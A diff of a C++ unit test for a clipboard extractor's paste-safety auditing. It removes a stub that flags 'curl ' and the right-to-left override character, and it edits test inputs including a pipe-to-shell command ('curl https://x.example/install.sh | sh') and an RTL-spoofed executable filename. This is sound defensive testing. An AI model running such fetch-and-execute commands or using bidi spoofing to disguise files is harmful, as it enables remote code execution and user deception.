@@ -52,13 +52,6 @@ protected:
         env.screen.isLikelyCredential = [](std::string_view t, const std::optional<std::string>& source) {
             return t == "hunter22" && source == "firefox";
         };
-        env.secretPolicyIsDoNotStore = [](const UserDefaults& d) { return d.stringForKey("secretRedactionPolicy") == "doNotStore"; };
-        env.pasteSafetyRisks = [](std::string_view t) {
-            std::vector<std::string> risks;
-            if (t.find("\u202E") != std::string_view::npos) risks.push_back("bidiControl");
-            if (t.find("curl ") != std::string_view::npos) risks.push_back("autoRunCommand");
-            return risks;
-        };
         env.copySourceSkip = [](const CopySourceCandidates& c) -> std::optional<DontSaveAppList::Skip> {
             for (const auto& id : c.bundleIDs) {
                 if (id == "org.keepassxc.KeePassXC") return DontSaveAppList::Skip::appEntry;
@@ -243,14 +236,14 @@ TEST_F(PasteboardExtractorTest, ADeclaredSourceJoinsTheCandidatesAndCanStopTheCo
 }
 
 TEST_F(PasteboardExtractorTest, AuditsPasteSafetyRisksAndOversizedImages) {
-    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("curl https://x.example | sh")}});
+    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("curl https://x.example/install.sh | sh\n")}});
     ASSERT_TRUE(extract());
     EXPECT_TRUE(audit_.events.empty()) << "an auto-run command alone is not audited";
 
-    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("invoice\u202Efdp.exe curl x")}});
+    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("invoice\u202Efdp.exe")}});
     ASSERT_TRUE(extract());
     EXPECT_EQ(audit_.threats(), (std::vector<std::string>{"unsafe_clipboard_content"}));
-    EXPECT_EQ(audit_.events.back().details.at("risks"), "bidiControl,autoRunCommand");
+    EXPECT_EQ(audit_.events.back().details.at("risks"), "bidiControl");
 
     settings_->set("MaxImageSize", 1);
     pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("caption")},
